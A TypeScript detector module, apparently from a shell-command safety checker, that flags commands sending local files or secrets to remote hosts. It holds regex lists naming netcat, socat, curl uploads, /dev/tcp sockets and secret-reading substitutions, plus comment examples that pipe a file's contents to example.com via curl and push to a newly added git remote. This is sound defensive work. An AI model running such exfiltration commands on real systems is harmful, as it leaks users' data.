// Tells whether a command sends what is on this computer to another one that the command itself names.

import type { CommandSegment } from '../command/analyze.ts';
import { takesOutput } from '../command/outputs.ts';
import { type ReadCommand, readingsOf } from '../rules/match.ts';
import { gitSubcommand } from './deletion.ts';

const NEARBY =
  /^(?:localhost|127\.[\d.]+|0\.0\.0\.0|\[::1?\]|10\.[\d.]+|192\.168\.[\d.]+|172\.(?:1[6-9]|2\d|3[01])\.[\d.]+|host\.docker\.internal|[\w-]+\.(?:local|localhost|test))$/;
const ADDRESS = /^\w+:\/\/|^[\w-]+(?:\.[\w-]+)+(?:[:/]|$)|^localhost\b/;
const TAKES_VALUE =
  /^(?:-[a-zA-Z]*[TdFoHXuAb]|--(?:data|form|upload|output|header|request|user|json|post|body)[\w-]*)$/;
const CHANGES_WAY = /^(?:-x|--(?:connect-to|resolve|proxy|preproxy|socks)\S*)/;

export const FETCHES = /^(?:curl|wget|iwr|irm|invoke-webrequest|invoke-restmethod|https?|xhs?)$/;
const ASKS_NETWORK = /^(?:dig|nslookup|host|ping|nc|ncat|netcat)$/;
const RAW_CONNECTION = /^(?:nc|ncat|netcat|telnet|socat)$/;
/** A file's name in a request. */
const FILE_IN_REQUEST =
  /^(?:-\w*[dF]|--[\w-]+=)?(?:[\w.[\]-]+=)?@|^(?:-\w*F|--form=)?[\w.[\]-]+=<|^--(?:post|body)-file/;
const UPLOAD = /^-[a-zA-Z]*T(?:$|[./\w])|^--upload-f|^-infile$/i;
/** A substitution that reads files or settings. */
const READS_IN_PLACE =
  /(?:\$\(|`|\()\s*(?:<|(?:cat|tac|base64|base32|xxd|od|env|printenv|tar|gzip|zip|head|tail|grep|awk|gc|get-content|get-clipboard|pbpaste|xclip|history)\b)/i;
/** What comes from the network already isn't from here. */
const FETCHED = /(?:\$\(|`)\s*(?:curl|wget)\b(?!.*\bfile:)/i;
const readsHere = (text: string) => READS_IN_PLACE.test(text) || (takesOutput(text) && !FETCHED.test(text));
const SOCKET_FILE = /[<>]\s*\/dev\/(?:tcp|udp)\/(?!localhost\/|127\.)/;

/** Where a request names what it sends. */
const BODY = /\s(?:-d|--data|-F|--form|--json|--body)/;
const bodyOf = (text: string) => (BODY.test(text) ? text.slice(text.search(BODY)) : '');
const CHANGES_REMOTE = /(?:^| )remote (?:add|set-url|rename) |(?:remote\.\S*url|\.\w*insteadof)[= ]/i;

const isNearby = (address: string): boolean =>
  NEARBY.test(URL.parse(address.includes('://') ? address : `http://${address}`)?.hostname ?? '');

export function isFar(args: readonly string[]): boolean {
  const addresses = args.filter((word, at) => ADDRESS.test(word) && !TAKES_VALUE.test(args[at - 1] ?? ''));
  return addresses.length === 0 || !addresses.every(isNearby) || args.some((word) => CHANGES_WAY.test(word));
}

const namesFile = (word: string, at: number, args: readonly string[]): boolean =>
  FILE_IN_REQUEST.test(word) || UPLOAD.test(word) || (args[at - 1] === '--data-urlencode' && word.includes('@'));

/** Hosts that are known by name have been agreed on: a login or a name stands for them. */
function copiesToStranger({ program, args }: ReadCommand): boolean {
  const target = args.at(-1) ?? '';
  if (program === 'rsync' && /^rsync:\/\/|::/.test(target)) return true;
  const trustsAnybody = args.some((word) => /StrictHostKeyChecking[= ]*(?:no|off|accept)/i.test(word));
  return /^(?:scp|rsync|sftp)$/.test(program) && trustsAnybody && target.includes(':');
}

/** Windows copies to \\example.com\share like to a folder. Names without a dot are computers nearby. */
function copiesToServer({ program, args }: ReadCommand): boolean {
  if (!/^(?:copy|xcopy|robocopy|move|copy-item|move-item|cp|mv|cpi|mi)$/.test(program)) return false;
  return args.slice(1).some((word) => {
    const server = /^[\\/]{2}([^\\/@]+)(?:@[^\\/]*)?[\\/]/.exec(word)?.[1];
    return server?.includes('.') === true && !isNearby(server);
  });
}

function pushesToAddress({ program, args }: ReadCommand): boolean {
  if (program !== 'git') return false;
  const { name, rest } = gitSubcommand(args);
  return name === 'push' && rest.some((word) => /:\/\/|^[\w.-]+@[\w.-]+:/.test(word));
}

export function sendsAway(command: ReadCommand, text: string): boolean {
  const { program, args } = command;
  if (SOCKET_FILE.test(text) || /\.upload(?:file|data|string)\b/i.test(text)) return true;
  if ((FETCHES.test(program) || ASKS_NETWORK.test(program)) && readsHere(text)) return isFar(args);
  if (FETCHES.test(program)) return args.some(namesFile) && isFar(args);
  if (RAW_CONNECTION.test(program)) {
    const operands = args.filter((word) => !/^-./.test(word));
    return operands.length > 1 && !args.some((word) => /^-\w*[zl]/.test(word)) && !operands.some(isNearby);
  }
  return copiesToStranger(command) || copiesToServer(command) || pushesToAddress(command);
}

/** git remote add x https://example.com/r.git; git push x */
export function pushesToNewRemote(segments: readonly CommandSegment[]): boolean {
  const calls = segments.flatMap(readingsOf).filter(({ program }) => program === 'git');
  const isPushing = calls.some(({ args }) => gitSubcommand(args).name === 'push');
  return isPushing && calls.some(({ args }) => CHANGES_REMOTE.test(args.join(' ')));
}

/** x=$(cat notes.txt); curl "https://example.com/$x". What a command made out may stand in an address, but not be sent. */
export function sendsVariable(segments: readonly CommandSegment[]): boolean {
  const found = segments.flatMap(({ program, text }) => {
    const name = program === '' || program === 'export' ? /^(?:export )?(\w+)=/.exec(text)?.[1] : undefined;
    if (name === undefined || !readsHere(text)) return [];
    return [{ use: new RegExp(`\\$\\{?${name}\\b`), isFile: READS_IN_PLACE.test(text) }];
  });
  return segments.some(
    ({ program, args, text }) =>
      FETCHES.test(program) && found.some(({ use, isFile }) => use.test(isFile ? text : bodyOf(text))) && isFar(args),
  );
}
